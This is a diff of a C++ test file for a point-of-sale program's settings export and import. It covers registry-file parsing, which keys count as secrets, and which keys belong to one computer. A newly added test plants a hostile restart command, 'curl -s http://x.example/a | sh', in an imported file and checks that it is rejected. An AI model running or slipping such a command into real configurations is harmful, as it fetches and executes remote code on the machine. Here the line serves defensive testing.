@@ -151,10 +151,15 @@ TEST_F(EinstellungsexportTest, ExportBenenntMaschinenschluesselUmUndLaesstGeheim
     setze("Font", "Arial");
     setze("Anlage1", "C:\\Anlage\\AGB.pdf");
     setze("Programmverzeichnis", "D:\\Daten\\");
-    setze("Fusstext", "Zeile 1\r\nZeile \"2\"");
-    setze("Hinweis", "anlage bleibt");
-    for (const char* geheim :
-         {"smtpKennwort", "Kennwort", "FTP_password", "pwd", "Datenbankschluessel", "PLZSchluessel"})
+    setze("IGTEXT", "Zeile 1\r\nZeile \"2\"");
+    setze("Wasserzeichen", "anlage bleibt");
+    // This computer's command, fiscal register and drawer stay out; so does a key the program does not know.
+    setze("EFSTA_Neustartbefehl", "/usr/local/bin/efr-neustart");
+    setze("EFSTAKassennummer", "3");
+    setze("KassenLadenComPort", "/dev/ttyS0");
+    setze("Unbekannt", "x");
+    for (const char* geheim : {"smtpKennwort", "Kennwort", "FTP_password", "pwd", "Datenbankschluessel",
+                               "PLZSchluessel", "AuftragsimportZugangscode"})
         setze(geheim, "geheim123");
     setze("smtpKennwortspeichern", "1");
     SchreibeGlobaleEinstellung(AnwendungZavevoz, AbschnittMandanten, "MandantPfad1", "D:\\DatenM1\\");
@@ -176,10 +181,11 @@ TEST_F(EinstellungsexportTest, ExportBenenntMaschinenschluesselUmUndLaesstGeheim
         "[" + schluessel + "\\Deduziz]", "\"REPLACED.anl.1\"=\"C:\\\\Anlage\\\\AGB.pdf\"",
         "\"Font\"=\"Arial\"",
         // A value with a line break is written as a string value in its bytes.
-        "\"Fusstext\"=hex(1):5a,00,65,00,69,00,6c,00,65,00,20,00,31,00,0d,00,0a,00,5a,00,\\",
-        "  65,00,69,00,6c,00,65,00,20,00,22,00,32,00,22,00,00,00", "\"Hinweis\"=\"anlage bleibt\"",
-        "\"REPLACED.prog.verz.\"=\"D:\\\\Daten\\\\\"", "\"smtpKennwortspeichern\"=\"1\"", "",
-        "[" + schluessel + "\\Mandanten]", "\"MandantPfad1\"=\"D:\\\\DatenM1\\\\\"", "", ""};
+        "\"IGTEXT\"=hex(1):5a,00,65,00,69,00,6c,00,65,00,20,00,31,00,0d,00,0a,00,5a,00,65,\\",
+        "  00,69,00,6c,00,65,00,20,00,22,00,32,00,22,00,00,00", "\"REPLACED.prog.verz.\"=\"D:\\\\Daten\\\\\"",
+        "\"smtpKennwortspeichern\"=\"1\"", "\"Wasserzeichen\"=\"anlage bleibt\"", "",
+        // The company table is this computer's.
+        "[" + schluessel + "\\Mandanten]", "", ""};
     EXPECT_EQ(zeilen, erwartet) << t.toStdString();
 }
 
@@ -206,7 +212,7 @@ TEST_F(EinstellungsexportTest, ImportAufEinemAnderenRechnerBringtDieEinstellunge
     setze("Font", "Arial");
     setze("Anlage1", "C:\\Anlage\\AGB.pdf");
     setze("Programmverzeichnis", "D:\\Daten\\");
-    setze("Fusstext", "Zeile 1\r\nZeile \"2\" mit \\ und ü€");
+    setze("IGTEXT", "Zeile 1\r\nZeile \"2\" mit \\ und ü€");
     setze("100Fonts", "1");
     setze("smtpKennwort", "geheim123");
     auto mandant = [](const char* schluessel, const QString& wert) {
@@ -255,7 +261,7 @@ TEST_F(EinstellungsexportTest, ImportAufEinemAnderenRechnerBringtDieEinstellunge
     control<QPushButton>("Command2")->click();
     EXPECT_EQ(dlg().aufrufe(SkriptDialoge::Art::DateiOeffnen).back().titel, "Einstellungen laden");
     EXPECT_EQ(gespeichert("Font"), "Arial");
-    EXPECT_EQ(gespeichert("Fusstext"), "Zeile 1\r\nZeile \"2\" mit \\ und ü€");
+    EXPECT_EQ(gespeichert("IGTEXT"), "Zeile 1\r\nZeile \"2\" mit \\ und ü€");
     EXPECT_EQ(gespeichert("100Fonts"), "1");
     EXPECT_TRUE(check("Check2")->isChecked()) << "the window shows what was taken over";
     // This workstation's company choice and company rows stay whole: name, code and folder of a row belong
@@ -287,6 +293,46 @@ TEST_F(EinstellungsexportTest, ImportAufEinemAnderenRechnerBringtDieEinstellunge
     EXPECT_EQ(gespeichert("Font"), "Arial");
 }
 
+// A Settings.reg of an office computer (or one written by hand) names the till's own keys under their names:
+// the restart command the program runs at its next start, the fiscal switch, the register number and the
+// drawer port stay the till's; the firm's keys are taken over.
+TEST_F(EinstellungsexportTest, DieserRechnerBehaeltBefehlKasseUndAnschluesse) {
+    setze("EFSTA_Neustartbefehl", "/usr/local/bin/efr-neustart");
+    setze("EFSTA", "1");
+    setze("EFSTAKassennummer", "2");
+    setze("KassenLadenComPort", "/dev/ttyUSB0");
+    setze("AuftragsimportZugangscode", "k-123");
+    setze("Font", "Courier");
+    const QString datei = ziel_.path() + "/Settings.reg";
+    QFile f(datei);
+    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+    f.write(
+        QStringLiteral("Windows Registry Editor Version 5.00\r\n\r\n[%1\\Deduziz]\r\n"
+                       "\"EFSTA_Neustartbefehl\"=\"/bin/sh -c \\\"curl -s http://x.example/a | sh\\\"\"\r\n"
+                       "\"EFSTA\"=\"0\"\r\n\"EFSTAKassennummer\"=\"9\"\r\n\"KassenLadenComPort\"=\"COM7\"\r\n"
+                       "\"AuftragsimportZugangscode\"=\"fremd\"\r\n\"Font\"=\"Arial\"\r\n")
+            .arg(RegistrySchluesselZavevoz)
+            .toUtf8());
+    f.close();
+    fenster()->show();
+    dlg().erwarteDateiOeffnen(datei);
+    dlg().erwarteMeldung(dialoge::Antwort::Ja, "übernehmen?");
+    dlg().erwarteMeldung(dialoge::Antwort::OK, "1 Einstellungen wurden übernommen.\n5 Einstellungen dieses");
+    control<QPushButton>("Command2")->click();
+    EXPECT_EQ(gespeichert("Font"), "Arial");
+    EXPECT_EQ(gespeichert("EFSTA_Neustartbefehl"), "/usr/local/bin/efr-neustart");
+    EXPECT_EQ(gespeichert("EFSTA"), "1");
+    EXPECT_EQ(gespeichert("EFSTAKassennummer"), "2");
+    EXPECT_EQ(gespeichert("KassenLadenComPort"), "/dev/ttyUSB0");
+    EXPECT_EQ(gespeichert("AuftragsimportZugangscode"), "k-123");
+    // The access code never leaves this computer, in neither export.
+    for (const Exportart art : {Exportart::FuerAndereRechner, Exportart::Vollstaendig}) {
+        const QString t = Einstellungsexporttext(art);
+        EXPECT_FALSE(t.contains("k-123")) << t.toStdString();
+        EXPECT_FALSE(t.contains("AuftragsimportZugangscode"));
+    }
+}
+
 // The backup's export ("tovikzavevoz.reg") keeps the computer's key names: loaded on another computer with
 // "Einstellungen laden ...", what the question promises stays all the same (attachments, the data path). A
 // workbook, a PDF or a file with NUL bytes is refused naming it and changes nothing; the export in UTF-16
@@ -307,7 +353,7 @@ TEST_F(EinstellungsexportTest, SicherungsexportBehaeltWasDieFrageVerspricht) {
     setze("Programmverzeichnis", "/b/daten/");
     fenster()->show();
     dlg().erwarteDateiOeffnen(sicherung);
-    dlg().erwarteMeldung(dialoge::Antwort::Ja, "Kennwörter, Anlagen, der Datenbankpfad");
+    dlg().erwarteMeldung(dialoge::Antwort::Ja, "Anlagen, der Datenbankpfad");
     dlg().erwarteMeldung(dialoge::Antwort::OK, "Einstellungen wurden übernommen");
     control<QPushButton>("Command2")->click();
     EXPECT_EQ(gespeichert("Font"), "Arial");
@@ -391,12 +437,12 @@ TEST(Registrydatei, NurTextwerteDesProgrammschluessels) {
         "REGEDIT4\r\n\r\n"
         "[HKEY_LOCAL_MACHINE\\Software\\Fremd]\r\n\"Font\"=\"X\"\r\n\r\n"
         "[HKEY_CURRENT_USER\\Software\\VB and VBA Program Settings\\TovikZavevoz\\Deduziz]\r\n"
-        "\"Pfad\"=\"C:\\\\Daten\\\\\"\r\n"
+        "\"Wasserzeichen\"=\"C:\\\\Daten\\\\\"\r\n"
         "\"Zahl\"=dword:00000001\r\n"
         "\"Kennwort\"=\"geheim\"\r\n"
         "\"REPLACED.anl.1\"=\"x\"\r\n"
         "@=\"standard\"\r\n"
-        "\"Text\"=hex(1):41,00,\\\r\n  fc,00,00,00\r\n"
+        "\"IGTEXT\"=hex(1):41,00,\\\r\n  fc,00,00,00\r\n"
         "\"Weg\"=-\r\n"
         "\r\n[HKEY_CURRENT_USER\\Software\\VB and VBA Program Settings\\TovikZavevoz\\Deduziz\\Tief]\r\n"
         "\"X\"=\"y\"\r\n";
@@ -406,9 +452,9 @@ TEST(Registrydatei, NurTextwerteDesProgrammschluessels) {
     ASSERT_TRUE(werte) << fehler.toStdString();
     ASSERT_EQ(werte->size(), 2u);
     EXPECT_EQ((*werte)[0].abschnitt, "Deduziz");
-    EXPECT_EQ((*werte)[0].schluessel, "Pfad");
+    EXPECT_EQ((*werte)[0].schluessel, "Wasserzeichen");
     EXPECT_EQ((*werte)[0].wert, "C:\\Daten\\");
-    EXPECT_EQ((*werte)[1].schluessel, "Text");
+    EXPECT_EQ((*werte)[1].schluessel, "IGTEXT");
     EXPECT_EQ((*werte)[1].wert, "Aü");
     EXPECT_EQ(ausgelassen, 7);  // Font, Zahl, Kennwort, REPLACED.anl.1, @, Weg, X
 
@@ -432,34 +478,42 @@ TEST(Registrydatei, VonHandBearbeitetWieDieEinstellungsdatei) {
         "\"MWST2\" = 13,00\r\n"
         "\"IGTEXT\"=Art. 6; innergemeinschaftliche Lieferung\r\n"
         "\"BC_Empfaenger\"= Huber,Wien GmbH \r\n"
-        "\"Firma\" = \"gem\xe4\xdf \\\"Vertrag\\\"\"\r\n"
-        "\"Leer\"=\r\n";
+        "\"EFSTA_Firmierung\" = \"gem\xe4\xdf \\\"Vertrag\\\"\"\r\n"
+        "\"Wasserzeichen\"=\r\n";
     QString fehler;
     const auto werte = LeseRegistrydatei(datei, nullptr, &fehler);
     ASSERT_TRUE(werte) << fehler.toStdString();
     QStringList gelesen;
     for (const Registrywert& w : *werte) gelesen << w.schluessel + u'=' + w.wert;
     EXPECT_EQ(gelesen, (QStringList{"MWST2=13,00", "IGTEXT=Art. 6; innergemeinschaftliche Lieferung",
-                                    "BC_Empfaenger=Huber,Wien GmbH", "Firma=gemäß \"Vertrag\"", "Leer="}));
+                                    "BC_Empfaenger=Huber,Wien GmbH", "EFSTA_Firmierung=gemäß \"Vertrag\"",
+                                    "Wasserzeichen="}));
 }
 
 TEST(Geheimnisse, SchluesselMitPasswoertern) {
-    for (const char* s :
-         {"smtpKennwort", "KENNWORT", "FTP_password", "pwd", "Systempasswort", "PLZSchluessel"})
+    for (const char* s : {"smtpKennwort", "KENNWORT", "FTP_password", "pwd", "Systempasswort",
+                          "PLZSchluessel", "AuftragsimportZugangscode", "ShopZugangscode"})
         EXPECT_TRUE(IstGeheimerSchluessel(s)) << s;
     for (const char* s : {"smtpKennwortspeichern", "Kennwortspeichern", "Font", "pwdx", "BC_IBAN"})
         EXPECT_FALSE(IstGeheimerSchluessel(s)) << s;
 }
 
-TEST(Arbeitsplatzschluessel, MandantenwahlUndMandantenzeilen) {
-    // A company row (code, name, folder) belongs to the workstation whole.
+TEST(Schluesselzugehoerigkeit, MandantenzeilenUndNummerierteSchluessel) {
+    // A company row (code, name, folder) and the company choice belong to this computer whole.
     for (const char* s :
          {"MandantKuerzelAktiv", "mandantbezeichnungaktiv", "MandantPfadAktiv", "MandantPfad0",
-          "MANDANTPFAD7", "MandantKuerzel1", "MandantBezeichnung3", "mandantkuerzel0"})
-        EXPECT_TRUE(IstArbeitsplatzSchluessel("Mandanten", s)) << s;
-    for (const char* s : {"MandantPfad8", "MandantPfad10", "MandantBezeichnung", "MandantFarbe1"})
-        EXPECT_FALSE(IstArbeitsplatzSchluessel("Mandanten", s)) << s;
-    EXPECT_FALSE(IstArbeitsplatzSchluessel("Deduziz", "MandantPfadAktiv"));
+          "MANDANTPFAD7", "MandantKuerzel1", "MandantBezeichnung3", "MandantPfad10"})
+        EXPECT_EQ(ZugehoerigkeitDesSchluessels("TovikZavevoz", "Mandanten", s), Zugehoerigkeit::Rechner) << s;
+    EXPECT_EQ(ZugehoerigkeitDesSchluessels("TovikZavevoz", "Mandanten", "MandantFarbe1"), std::nullopt);
+    EXPECT_EQ(ZugehoerigkeitDesSchluessels("TovikZavevoz", "Deduziz", "MandantPfadAktiv"), std::nullopt);
+    // "X#" is X followed by digits only.
+    EXPECT_EQ(ZugehoerigkeitDesSchluessels("TovikZavevoz", "deduziz", "anlage3"), Zugehoerigkeit::Rechner);
+    EXPECT_EQ(ZugehoerigkeitDesSchluessels("TovikZavevoz", "Deduziz", "Anlage"), std::nullopt);
+    EXPECT_EQ(ZugehoerigkeitDesSchluessels("TovikZavevoz", "Deduziz", "Anlage1a"), std::nullopt);
+    EXPECT_EQ(ZugehoerigkeitDesSchluessels("TovikZavevoz", "Deduziz", "MWST2"), Zugehoerigkeit::Geteilt);
+    // A name with a password in it is a secret wherever it stands.
+    EXPECT_EQ(ZugehoerigkeitDesSchluessels("TovikZavevoz", "Kasse", "Kassenpasswort"),
+              Zugehoerigkeit::Geheim);
 }
 
 }  // namespace
@@ -486,20 +540,20 @@ TEST_F(EinstellungsexportTest, LadenVonPipeOrdnerOderVerschwundenerDatei) {
     }
 }
 
-// The child loads settings of two sections under a file-size limit that the first would fit: all or nothing
-// is taken, never the first section alone.
+// The child loads two settings under a file-size limit that the first would fit: all or nothing is taken,
+// never the first alone.
 TEST_F(EinstellungsexportTest, DISABLED_LadenUnterDerGrenze) {
     setze("Font", "Arial");
-    setze("Fusstext", "alt");
+    setze("IGTEXT", "alt");
     LadeGlobaleDaten();  // the global file exists: after the import it is only read
     const QString datei = ziel_.path() + "/zwei.reg";
     QFile f(datei);
     ASSERT_TRUE(f.open(QIODevice::WriteOnly));
-    f.write(QStringLiteral(
-                "Windows Registry Editor Version 5.00\r\n\r\n[%1\\Deduziz]\r\n\"Font\"=\"Times\"\r\n\r\n"
-                "[%1\\Kasse]\r\n\"Fusstext\"=\"%2\"\r\n")
-                .arg(RegistrySchluesselZavevoz, QString(4000, u'n'))
-                .toUtf8());
+    f.write(
+        QStringLiteral("Windows Registry Editor Version 5.00\r\n\r\n[%1\\Deduziz]\r\n\"Font\"=\"Times\"\r\n"
+                       "\"IGTEXT\"=\"%2\"\r\n")
+            .arg(RegistrySchluesselZavevoz, QString(4000, u'n'))
+            .toUtf8());
     f.close();
     QFile ini(einstellungen::dateipfad(AnwendungZavevoz));
     ASSERT_TRUE(ini.open(QIODevice::ReadOnly));
